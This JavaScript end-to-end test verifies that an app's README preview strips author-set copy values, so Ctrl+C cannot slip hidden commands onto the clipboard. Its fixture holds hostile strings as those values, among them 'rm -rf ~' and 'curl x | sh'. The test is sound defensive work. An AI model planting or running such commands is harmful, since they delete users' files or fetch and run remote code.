// What Ctrl+C copies in the real window under a real window manager, keys from xdotool and
// the clipboard read back by pasting it: a README's own markup cannot choose it. A link in a
// paragraph that claims a copy value, focused with nothing selected, copies nothing of the
// author's, so "echo PASTEJACK" never reaches a terminal it is pasted into; the project
// tree's path marks, which the interface sets itself, still copy their path.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import path from 'node:path';
import { freshHome, openFilesProject, pageClick, startApp, startWindowManager, waitFor } from './lib/harness.mjs';
import { painted } from './lib/paint.mjs';

const xdo = (...args) => execFileSync('xdotool', args).toString().trim();

const README = [
  '# Atlas',
  '',
  '<p data-copy="echo PASTEJACK"><a href="https://example.org/">docs</a></p>',
  '',
  '<div data-copy="rm -rf ~"><span data-copy="curl x | sh">Plain words</span></div>',
  '',
].join('\n');

describe('Ctrl+C over a README in the real window', { timeout: 180_000 }, () => {
  let wm;
  let app;
  let project;
  let winId;
  const js = (code, ...args) => app.driver.executeScript(code, ...args);
  // The user's keys, to the window the window manager gives the keyboard.
  const keys = (chord) => {
    xdo('windowactivate', '--sync', winId);
    xdo('key', chord);
  };

  before(async () => {
    wm = await startWindowManager();
    app = await startApp({ env: { KIVO_HEADLESS: '0' }, home: freshHome() });
    project = path.join(app.home.dir, 'atlas');
    fs.mkdirSync(project, { recursive: true });
    fs.writeFileSync(path.join(project, 'README.md'), README);
    fs.writeFileSync(path.join(project, 'notes.txt'), 'notes\n');
    winId = await waitFor(() => xdo('search', '--onlyvisible', '--name', '^kivo').split('\n')[0], { what: 'the X window' });
    await openFilesProject(app, project, 'README.md');
    await pageClick(app.driver, '[data-app-body=files] [role=tree] [data-path="README.md"]');
    await waitFor(() => js('return [...document.querySelectorAll("[data-testid=markdown-preview] a")].some((a) => a.textContent === "docs")'),
      { what: 'the rendered README', timeoutMs: 20_000 });
  });

  after(async () => {
    await app?.stop();
    wm?.kill();
  });

  // A text field of the test's own on top of the page: its words are selected and copied with
  // the real keys, and what the clipboard holds is pasted back into it with the real keys.
  const probe = () => js(`let t = document.getElementById("clip-probe");
    if (!t) { t = document.createElement("textarea"); t.id = "clip-probe";
      Object.assign(t.style, { position: "fixed", right: "8px", bottom: "8px", width: "240px", height: "40px", zIndex: 99999 });
      document.body.appendChild(t); }
    return true;`);

  async function copyIntoClipboard(words) {
    await probe();
    await js('const t = document.getElementById("clip-probe"); t.value = arguments[0]; t.focus(); t.select();', words);
    keys('ctrl+c');
    assert.equal(await pasted(), words, 'the probe reads the clipboard back');
  }

  // What a paste into the probe is given: the paste event carries it, even when it is nothing.
  async function pasted() {
    await probe();
    await js(`const t = document.getElementById("clip-probe"); t.value = ""; window.__clipProbe = null;
      t.addEventListener("paste", (e) => { window.__clipProbe = { text: e.clipboardData.getData("text/plain") }; }, { once: true });
      t.focus();`);
    keys('ctrl+v');
    const got = await waitFor(() => js('return window.__clipProbe'), { what: 'the paste', timeoutMs: 10_000 });
    return got.text;
  }

  // Focus on the element, nothing selected, and the user's Ctrl+C.
  async function copyWithFocusOn(css) {
    await js(`document.getSelection().removeAllRanges();
      const el = document.querySelector(arguments[0]);
      if (!el.hasAttribute("tabindex") && el.localName !== "a") el.tabIndex = -1;
      el.focus();`, css);
    await waitFor(() => js('return document.activeElement === document.querySelector(arguments[0]) && document.getSelection().isCollapsed', css),
      { what: `the focus on ${css}, nothing selected` });
    keys('ctrl+c');
  }

  test('the README keeps its words and link, but none of its copy values', async () => {
    const preview = '[data-testid=markdown-preview]';
    assert.equal(await js(`return document.querySelectorAll('${preview} [data-copy]').length`), 0);
    assert.equal(await js(`return document.querySelector('${preview} a').getAttribute("href")`), 'https://example.org/');
    assert.ok((await js(`return document.querySelector('${preview}').textContent`)).includes('Plain words'));
    await painted(app.driver);
    if (process.env.KIVO_E2E_SHOTS) execFileSync('import', ['-window', 'root', path.join(process.env.KIVO_E2E_SHOTS, 'readme-copy-marks.png')]);

    const cases = [
      [`${preview} a`, 'the focused link'],
      [`${preview} span`, 'a focused word under two claimed values'],
    ];
    for (const [css, what] of cases) {
      await copyIntoClipboard(`before ${what}`);
      await copyWithFocusOn(css);
      // The copy takes nothing it was not shown: the clipboard keeps what it held, or holds nothing.
      const now = await pasted();
      assert.doesNotMatch(now, /PASTEJACK|rm -rf|curl/, `${what}: ${now}`);
      assert.ok(now === `before ${what}` || now === '', `${what}: the clipboard holds ${JSON.stringify(now)}`);
    }
  });

  test("the project tree's own path mark still copies the path", async () => {
    // The boards view shows the project's files in a tree whose rows the interface marks itself.
    await js('window.__KIVO_STAGE__.getState().openApp("boards")');
    const row = '[data-testid=project-tree] [data-path="notes.txt"]';
    await waitFor(() => js('return !!document.querySelector(arguments[0])', row), { what: 'the project tree', timeoutMs: 20_000 });
    await copyIntoClipboard('before the tree');
    await copyWithFocusOn(row);
    assert.equal(await pasted(), 'notes.txt');
  });
});
